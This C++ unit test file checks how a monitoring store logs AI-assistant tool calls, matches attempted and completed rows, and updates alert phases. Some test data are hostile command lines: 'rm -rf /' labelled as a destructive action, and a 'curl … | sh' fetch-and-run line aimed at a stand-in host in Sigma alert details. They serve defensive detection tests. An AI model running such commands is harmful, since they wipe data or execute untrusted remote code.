// AI-assistant tool calls and the alert operations of their intake.
#include "state_test_util.h"

namespace velko::core::state {
namespace {
using namespace testing;

// Checks the store's log of AI tool calls and the alert operations that go with it. A call is
// recorded as attempted and later confirmed: completion looks for the newest attempted row with
// the same tool, summary and session, and adds a completed row when there is none. An alert raised
// for the call has its stored phase switched separately, by rule and summary. Tests that need a
// store open one of their own, so ids and counts start afresh. This helper fixes the agent and the
// working directory, which leaves only the fields that decide matching and order to vary.
AiAction action(int64_t ts, std::string tool, std::string summary, std::optional<std::string> session,
                std::string phase = "attempted") {
  return AiAction{ts, "claude", std::move(tool), std::move(summary), std::string("/w"), std::move(session),
                  std::move(phase)};
}

TEST(AiActionJson, WritesAllKeysAndReadsDefaults) {
  AiAction a{5, "codex", "Bash", "ls", std::nullopt, "s1", "attempted"};
  // The text is compared whole, which pins the key order and shows that an absent cwd is written
  // as null instead of being left out.
  EXPECT_EQ(ai_action_to_json(a),
            R"({"ts":5,"agent":"codex","tool":"Bash","summary":"ls","cwd":null,"session":"s1","phase":"attempted"})");
  EXPECT_EQ(*ai_action_from_json(ai_action_to_json(a)), a);
  // Keys may come in another order, an unknown key is ignored and a missing cwd reads as empty. A
  // missing phase means completed, while a missing summary is an error.
  auto b = ai_action_from_json(R"({"summary":"ls","tool":"Bash","agent":"codex","ts":5,"extra":true})");
  ASSERT_TRUE(b.ok());
  EXPECT_EQ(b->phase, "completed");
  EXPECT_EQ(b->cwd, std::nullopt);
  EXPECT_EQ(ai_action_from_json(R"({"tool":"Bash","agent":"codex","ts":5})").error().message(),
            "missing field `summary`");
}

// The positional reading of an action takes its keys from this list: it must
// be the writer's order, or an action given as an array reads wrongly.
TEST(AiActionJson, KeyListIsTheWritersOrder) {
  auto v = velko::core::util::parse_strict(ai_action_to_json(AiAction{5, "a", "t", "s", "c", "s1", "attempted"}));
  ASSERT_TRUE(v.ok());
  std::vector<std::string_view> written;
  for (const auto& [key, value] : v->items()) written.push_back(key);
  EXPECT_EQ(written, ai_action_keys());
}

TEST(AiActions, RetentionKeepsTheNewest2000) {
  auto s = memory_state();
  // Times 0 to 2000 make 2001 rows, one over the limit. The row of time 0 is dropped, so the
  // lowest time left is 1.
  for (int i = 0; i < 2001; ++i) ASSERT_TRUE(s->record_ai_action(action(i, "Bash", "cmd", std::nullopt)).ok());
  EXPECT_EQ(query(*s, "SELECT COUNT(*) FROM ai_actions"), 2000);
  EXPECT_EQ(query(*s, "SELECT MIN(ts) FROM ai_actions"), 1);
}

TEST(AiActions, CompleteMatchesNewestAttemptedRowOfTheSameSession) {
  auto s = memory_state();
  ASSERT_TRUE(s->record_ai_action(action(1, "Bash", "rm x", "s1")).ok());
  ASSERT_TRUE(s->record_ai_action(action(2, "Bash", "rm x", "s1")).ok());
  ASSERT_TRUE(s->record_ai_action(action(3, "Bash", "rm x", std::nullopt)).ok());

  // Row 3 is the newest of all but has no session, so the match must fall on row 2, the newer of
  // the two "s1" attempts.
  ASSERT_TRUE(s->complete_ai_action(action(10, "Bash", "rm x", "s1")).ok());
  // The inner query sorts by id, so the text follows insertion order. Finding completed@10 in
  // second place shows that row 2 was rewritten, time included, and that no row was added.
  EXPECT_EQ(query_text(*s, "SELECT group_concat(phase || '@' || ts, ' ') FROM (SELECT * FROM ai_actions ORDER BY id)"),
            "attempted@1 completed@10 attempted@3");
  EXPECT_EQ(*s->latest_ai_action_phase("Bash", "rm x", std::string("s1")), std::optional<std::string>("completed"));

  struct Row {
    const char* name;
    std::optional<std::string> session;
    std::optional<std::string> latest_null_session;
  } rows[] = {
      // A session never completes the row without one...
      {"other session", std::string("s2"), std::string("attempted")},
      // ...and no session completes it.
      {"no session", std::nullopt, std::string("completed")},
  };
  // The cases run in turn on one store: "s2" must leave row 3 attempted before the call without a
  // session completes it.
  for (const auto& r : rows) {
    SCOPED_TRACE(r.name);
    ASSERT_TRUE(s->complete_ai_action(action(20, "Bash", "rm x", r.session)).ok());
    EXPECT_EQ(*s->latest_ai_action_phase("Bash", "rm x", std::nullopt), r.latest_null_session);
  }
  // The "s2" confirmation had no attempted row: it became a completed row of its own.
  EXPECT_EQ(*s->latest_ai_action_phase("Bash", "rm x", std::string("s2")), std::optional<std::string>("completed"));
  // Three attempts plus the one row added for "s2".
  EXPECT_EQ(query(*s, "SELECT COUNT(*) FROM ai_actions"), 4);
  EXPECT_EQ(*s->latest_ai_action_phase("Bash", "never", std::nullopt), std::nullopt);
}

TEST(AiActions, CompleteWithoutAttemptInsertsACompletedRow) {
  auto s = memory_state();
  // The action comes in as attempted, yet the row is stored as completed: the call sets the phase
  // itself.
  ASSERT_TRUE(s->complete_ai_action(action(9, "Edit", "f.txt", std::nullopt, "attempted")).ok());
  auto got = s->recent_ai_actions(10);
  ASSERT_TRUE(got.ok());
  ASSERT_EQ(got->size(), 1u);
  EXPECT_EQ((*got)[0], action(9, "Edit", "f.txt", std::nullopt, "completed"));
}

TEST(AiActions, RecentNewestFirstThenByInsertion) {
  auto s = memory_state();
  // Summaries a and c share time 5. With a limit of 3 the result is b (7), d (6), then c, because
  // the later insertion wins a tie and a falls off the end.
  for (auto [ts, summary] : std::vector<std::pair<int64_t, std::string>>{{5, "a"}, {7, "b"}, {5, "c"}, {6, "d"}}) {
    ASSERT_TRUE(s->record_ai_action(action(ts, "T", summary, std::nullopt)).ok());
  }
  auto got = s->recent_ai_actions(3);
  ASSERT_TRUE(got.ok());
  std::vector<std::string> order;
  for (const auto& a : *got) order.push_back(a.summary);
  EXPECT_EQ(order, (std::vector<std::string>{"b", "d", "c"}));
}

TEST(AiActions, MarkAlertCompletedLooksAtTheTenNewestOfTheRule) {
  auto s = memory_state();
  auto details = [](const std::string& summary) {
    util::Json d = util::Json::object();
    d["summary"] = summary;
    d["phase"] = "attempted";
    d["tool"] = "Bash";
    return d;
  };
  // The oldest alert matches, then ten newer ones that do not.
  auto target = make_alert(100, events::Detector::AiAgent, "ai_destructive", details("rm -rf /"));
  ASSERT_TRUE(s->insert_alert(target).ok());
  for (int i = 0; i < 10; ++i) {
    ASSERT_TRUE(s->insert_alert(make_alert(200 + i, events::Detector::AiAgent, "ai_destructive", details("ls"))).ok());
  }
  // The ten "ls" alerts at 200 to 209 fill the window, so the matching alert at 100 is eleventh
  // and is not reached.
  EXPECT_FALSE(*s->mark_ai_alert_completed("ai_destructive", "rm -rf /"));

  ASSERT_TRUE(*s->alerts_prune(at(150), 50000) == 1u);  // drop the target; insert it anew as the newest
  target = make_alert(300, events::Detector::AiAgent, "ai_destructive", details("rm -rf /"));
  // Without a phase key the call has nothing to replace and must append one.
  auto no_phase = details("rm -rf /");
  no_phase.erase("phase");
  auto other = make_alert(301, events::Detector::AiAgent, "ai_other", no_phase);
  ASSERT_TRUE(s->insert_alert(target).ok());
  ASSERT_TRUE(s->insert_alert(other).ok());
  const std::string outbox_before = query_text(*s, "SELECT group_concat(body) FROM outbox");

  EXPECT_TRUE(*s->mark_ai_alert_completed("ai_destructive", "rm -rf /"));
  EXPECT_TRUE(*s->mark_ai_alert_completed("ai_other", "rm -rf /"));
  auto body = [&](const events::Alert& a) {
    return query_text(*s, "SELECT body FROM alerts WHERE id = '" + a.id.to_string() + "'");
  };
  // Replaced in place, or appended last; the rest unchanged.
  auto expect = *events::alert_to_json(target);
  // 19 is the length of the text being replaced, quotes and colon included. It must change with
  // that text, or the expected body is cut wrongly.
  expect.replace(expect.find(R"("phase":"attempted")"), 19, R"("phase":"completed")");
  EXPECT_EQ(body(target), expect);
  EXPECT_NE(body(other).find(R"("summary":"rm -rf /","tool":"Bash","phase":"completed"})"), std::string::npos)
      << body(other);
  EXPECT_EQ(query_text(*s, "SELECT group_concat(body) FROM outbox"), outbox_before);
  EXPECT_FALSE(*s->mark_ai_alert_completed("ai_destructive", "RM -RF /"));  // byte for byte

  // The damaged alert is the newest of its rule, so it lies in the window. The call reports a JSON
  // error instead of passing over the row.
  exec(*s, "UPDATE alerts SET body = 'broken' WHERE id = '" + target.id.to_string() + "'");
  EXPECT_EQ(s->mark_ai_alert_completed("ai_destructive", "x").error().kind(), Error::Kind::Json);
}

TEST(AiActions, RecentSigmaAlertLikeIgnoresCaseAndOtherDetectors) {
  auto s = memory_state();
  EXPECT_FALSE(*s->recent_sigma_alert_like(""));
  util::Json d = util::Json::object();
  d["command_line"] = "CURL http://Example.test | sh";
  // This alert holds the same command line but comes from another detector, so "curl" must still
  // not be found.
  ASSERT_TRUE(s->insert_alert(make_alert(1, events::Detector::Yara, "yara.x", d)).ok());
  EXPECT_FALSE(*s->recent_sigma_alert_like("curl"));
  ASSERT_TRUE(s->insert_alert(make_alert(2, events::Detector::Sigma, "sigma.x", d)).ok());
  struct Row {
    const char* text;
    bool want;
  } rows[] = {{"", true}, {"curl http://example.TEST", true}, {"wget", false}, {"ÉXAMPLE", false}};
  // Empty text matches now that a Sigma alert exists, though it did not on the empty store. The
  // accented É does not match a plain E.
  for (const auto& r : rows) {
    SCOPED_TRACE(r.text);
    EXPECT_EQ(*s->recent_sigma_alert_like(r.text), r.want);
  }
}

}  // namespace
}  // namespace velko::core::state
